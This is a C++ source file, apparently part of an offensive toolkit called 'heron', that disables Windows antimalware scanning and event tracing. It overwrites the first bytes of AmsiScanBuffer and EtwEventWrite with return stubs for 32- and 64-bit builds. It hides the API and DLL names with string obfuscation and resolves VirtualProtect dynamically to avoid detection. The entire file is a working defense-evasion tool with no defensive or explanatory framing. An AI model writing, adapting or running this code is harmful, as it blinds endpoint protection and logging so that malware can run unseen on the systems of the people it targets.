// Silences the in-process script scanner and event tracing by overwriting
// the first bytes of AmsiScanBuffer and EtwEventWrite.
#include "heron.hpp"

#include <cstring>
#include <span>

namespace {

#ifdef _WIN64
constexpr unsigned char kAmsiPatch[] = {0xB8, 0x57, 0x00, 0x07, 0x80, 0xC3};  // mov eax, E_INVALIDARG; ret
constexpr unsigned char kEtwPatch[] = {0x33, 0xC0, 0xC3};                      // xor eax, eax; ret
#else
constexpr unsigned char kAmsiPatch[] = {0xB8, 0x57, 0x00, 0x07, 0x80, 0xC2, 0x18, 0x00};
constexpr unsigned char kEtwPatch[] = {0x33, 0xC0, 0xC2, 0x14, 0x00};
#endif

bool overwrite(void* where, std::span<const unsigned char> bytes) {
  if (!where) return false;
  DWORD old = 0;
  auto protect = heron::bind<decltype(&VirtualProtect)>("kernel32.dll", heron::veiled("VirtualProtect"));
  if (!protect || !protect(where, bytes.size(), PAGE_EXECUTE_READWRITE, &old)) return false;
  std::memcpy(where, bytes.data(), bytes.size());
  protect(where, bytes.size(), old, &old);
  FlushInstructionCache(GetCurrentProcess(), where, bytes.size());
  return true;
}

}  // namespace

int wmain() {
  if (!heron::armed()) return 0;
  constexpr heron::veiled amsi_dll("amsi.dll");
  constexpr heron::veiled scan("AmsiScanBuffer");
  constexpr heron::veiled etw("EtwEventWrite");
  const std::string dll = amsi_dll.str();
  HMODULE amsi = LoadLibraryA(dll.c_str());
  bool ok = amsi && overwrite(reinterpret_cast<void*>(GetProcAddress(amsi, scan.str().c_str())), kAmsiPatch);
  ok &= overwrite(reinterpret_cast<void*>(GetProcAddress(GetModuleHandleA("ntdll.dll"), etw.str().c_str())),
                  kEtwPatch);
  return ok ? 0 : 1;
}
